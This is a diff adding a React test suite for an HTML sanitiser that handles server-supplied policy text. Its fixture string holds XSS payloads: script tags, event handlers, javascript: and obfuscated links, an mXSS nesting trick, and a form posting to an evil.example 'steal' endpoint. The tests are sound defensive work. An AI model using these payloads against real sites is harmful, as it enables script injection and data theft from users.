@@ -1,0 +1,85 @@
+import { fireEvent, render } from '@testing-library/react';
+import { platformFakes } from '@/platform/testing';
+import { Html } from './Html';
+import { sanitizeHtml } from './sanitizeHtml';
+
+/** What the hostile markup managed to run (its handlers write here: the document is shared with the test). */
+const ran = () => (document.body.dataset.ran ?? '').split(',').filter(Boolean);
+
+/** Every way server HTML could try to run code, change the app or leave it. */
+const hostile = `
+  <p id="text">隐私政策正文</p>
+  <script>document.body.dataset.ran+='script,'</script>
+  <img id="picture" src="x.png" onerror="document.body.dataset.ran+='onerror,'" onclick="document.body.dataset.ran+='img-click,'">
+  <div id="clickable" onclick="document.body.dataset.ran+='div-click,'">点我</div>
+  <a id="js-link" href="javascript:document.body.dataset.ran+='js-link,'">脚本链接</a>
+  <a id="js-entity" href="jav&#x09;ascript:document.body.dataset.ran+='entity,'">混淆链接</a>
+  <a id="data-link" href="data:text/html,<script>alert(1)</script>">数据链接</a>
+  <svg><a id="svg-link" xlink:href="javascript:document.body.dataset.ran+='svg,'"><text>svg</text></a><animate onbegin="document.body.dataset.ran+='svg-anim,'"/></svg>
+  <iframe src="https://evil.example/"></iframe><frame src="x"></frame>
+  <form action="https://evil.example/steal"><input name="phone"><button formaction="https://evil.example">提交</button></form>
+  <object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
+  <style>body { display: none }</style>
+  <link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">
+  <math><mtext><table><mglyph><style><img src=x onerror="document.body.dataset.ran+='mxss,'"></style></mglyph></table></mtext></math>
+`;
+
+beforeEach(() => {
+  document.body.dataset.ran = '';
+});
+
+describe('server HTML is sanitised before it reaches the page', () => {
+  it('the same markup unsanitised does run here, so the harness would notice', () => {
+    const container = document.createElement('div');
+    container.innerHTML = hostile;
+    document.body.appendChild(container);
+    container.querySelector<HTMLElement>('#clickable')!.click();
+    expect(ran()).toContain('div-click');
+    container.remove();
+  });
+
+  it('keeps the text and runs nothing, whatever is tapped', () => {
+    const { container } = render(<Html data={hostile} />);
+    expect(container.querySelector('#text')).toHaveTextContent('隐私政策正文');
+    for (const element of container.querySelectorAll<HTMLElement>('*')) fireEvent.click(element);
+    expect(ran()).toEqual([]);
+    expect(getComputedStyle(document.body).display).not.toBe('none');
+  });
+
+  it('leaves no scripts, handlers, script links, frames, forms, objects or style elements', () => {
+    const holder = document.createElement('div');
+    holder.innerHTML = sanitizeHtml(hostile);
+    expect(
+      holder.querySelectorAll('script, iframe, frame, form, input, button, object, embed, style, link, base'),
+    ).toHaveLength(0);
+    for (const element of holder.querySelectorAll('*')) {
+      for (const attribute of element.attributes) {
+        expect(attribute.name).not.toMatch(/^on/i);
+        expect(attribute.value).not.toMatch(/^\s*(javascript|data):/i);
+      }
+    }
+    expect(holder.querySelector('#picture')).not.toBeNull();
+  });
+
+  it('treats nothing as the empty text', () => {
+    const { container } = render(<Html data={null} />);
+    expect(container.querySelector('.app-html')).toBeEmptyDOMElement();
+  });
+});
+
+describe('links in server HTML', () => {
+  it.each([
+    ['https://www.example.com/terms', ['https://www.example.com/terms']],
+    ['http://www.example.com/terms', ['http://www.example.com/terms']],
+    ['mailto:service@example.com', []],
+    ['tel:4008001234', []],
+    ['/relative/page', []],
+    ['javascript:void(0)', []],
+  ])('a tap on %s opens %j outside the app', (href, opened) => {
+    const openLink = vi.spyOn(platformFakes().launcher, 'openLink');
+    const { getByText } = render(<Html data={`<p><a href="${href}"><span>条款</span></a></p>`} />);
+    const notCancelled = fireEvent.click(getByText('条款'));
+    expect(notCancelled).toBe(false);
+    expect(openLink.mock.calls).toEqual(opened.map((url) => [url, 'external']));
+  });
+});
